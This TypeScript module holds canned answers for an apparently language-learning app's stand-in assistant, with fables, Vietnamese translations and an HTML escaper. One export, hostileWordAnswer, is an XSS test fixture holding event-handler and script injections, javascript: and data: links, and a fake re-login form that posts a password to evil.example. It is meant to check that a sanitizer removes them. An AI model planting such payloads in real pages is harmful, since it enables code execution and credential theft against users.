/** Sample answers of the stand-in assistant rooms. Our own texts; the fables are public domain. */

export function escapeHtml(text: string): string {
  // One pass over the text replaces each character once, so the ampersand of a new entity is not
  // escaped again: `<b>` becomes `&lt;b&gt;`.
  return text.replace(/[&<>"']/g, (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;', "'": '&#39;' })[c] ?? c);
}

/** Word explanations as the backend sends them: HTML. */
const wordExplanations: Record<string, string> = {
  fox:
    '<h3>fox</h3><p><b>Noun.</b> A wild animal of the dog family with a bushy tail and reddish fur.</p>' +
    '<p><i>Vietnamese:</i> con cáo 🦊</p><ul><li>In fables the fox is clever — and often too proud.</li>' +
    '<li>“The fox could not reach the grapes, so he said they were sour.”</li></ul>' +
    '<p>Read more: <a href="https://en.wiktionary.org/wiki/fox">fox on Wiktionary</a></p>',
  patience:
    '<h3>patience</h3><p><b>Noun.</b> The ability to wait calmly, without getting angry or upset.</p>' +
    '<p><i>Vietnamese:</i> sự kiên nhẫn</p><ul><li>“Slow and steady wins the race,” said the tortoise — a lesson in patience.</li></ul>',
};

/**
 * A hostile answer: everything in it that could run code, post a form, frame a page or use a
 * javascript:/data: link must be gone before it reaches the screen. Only the text and the one
 * https link may survive.
 */
export const hostileWordAnswer =
  '<h3>mischief</h3>' +
  '<p onclick="window.__pwned = \'onclick\'">Playful behaviour that causes small trouble.</p>' +
  '<p><i>Vietnamese:</i> trò tinh nghịch 😈</p>' +
  '<img src="x" onerror="window.__pwned = \'onerror\'">' +
  '<script>window.__pwned = "script"</script>' +
  '<iframe src="javascript:window.parent.__pwned=\'iframe\'"></iframe>' +
  '<form action="https://evil.example/steal"><input name="password" placeholder="Password"><button>Log in again</button></form>' +
  '<a href="javascript:window.__pwned=\'link\'">a javascript link</a> ' +
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">a data link</a> ' +
  '<svg onload="window.__pwned = \'svg\'"><circle r="4"></circle></svg>' +
  '<p>See also <a href="https://en.wiktionary.org/wiki/mischief">mischief on Wiktionary</a>.</p>';

/**
 * Returns HTML. The word is compared trimmed and in lower case, so " Fox " finds the fox entry.
 * Stored entries go out as written, so their markup is kept.
 */
export function wordAnswer(word: string): string {
  const key = word.trim().toLowerCase();
  if (key === 'mischief') return hostileWordAnswer;
  const known = wordExplanations[key];
  if (known) return known;
  // This is the only branch that puts the caller's own text into the markup, so it is escaped
  // first.
  const safe = escapeHtml(word.trim());
  return (
    `<h3>${safe}</h3><p>The stand-in assistant has no entry for “${safe}” yet.</p>` +
    '<p>Try <b>fox</b> or <b>patience</b> — their entries are longer.</p>'
  );
}

/** Small, visible fixes so the grammar room has something to say. */
export function grammarAnswer(text: string): string {
  let fixed = text.trim().replace(/\s+/g, ' ');
  fixed = fixed.replace(/\bi\b/g, 'I');
  // The inner replace touches only the verb, so the pronoun keeps its case: "She don't" becomes
  // "She doesn't".
  fixed = fixed.replace(/\b(he|she|it) don't\b/gi, (m) => m.replace(/don't/i, "doesn't"));
  if (fixed.length > 0) fixed = fixed[0].toUpperCase() + fixed.slice(1);
  // The length check keeps blank input empty; without it the answer would be a lone full stop.
  if (fixed.length > 0 && !/[.!?]$/.test(fixed)) fixed += '.';
  return `Corrected text:\n${fixed}\n\nNotes:\n- Sentences start with a capital letter and end with a full stop.\n- “I” is always written as a capital letter.`;
}

/**
 * Keys are in the form the lookup makes: lower case, with no closing punctuation.
 */
const vietnamese: Record<string, string> = {
  'the fox and the grapes': 'Con cáo và chùm nho',
  'slow and steady wins the race': 'Chậm mà chắc thì thắng cuộc đua',
  'good morning': 'Chào buổi sáng',
};

export function translationAnswer(text: string, language: string): string {
  // "Good morning!" becomes "good morning". Only marks at the very end are dropped; those inside
  // the text stay.
  const key = text.trim().toLowerCase().replace(/[.!?]+$/, '');
  // Any language name containing "viet" in any case uses the table; for the others the text comes
  // back untranslated behind a marker.
  const known = /viet/i.test(language) ? vietnamese[key] : undefined;
  const body = known ?? `(stand-in) ${text.trim()}`;
  return `Translation into ${language}:\n${body}`;
}

export function writingAnswer(topic: string): string {
  // `||` is needed here because a blank topic trims to an empty string, which `??` would let
  // through.
  const subject = topic.trim() || 'a fable';
  return (
    `Here is a short piece about “${subject}”:\n\n` +
    'One summer morning a hare laughed at a tortoise for walking so slowly. ' +
    '“Let us race,” said the tortoise, “and we shall see.” The hare ran far ahead, ' +
    'lay down under a tree and fell asleep. The tortoise kept going — step by step — ' +
    'and crossed the finish line before the hare woke up.\n\nMoral: slow and steady wins the race.'
  );
}
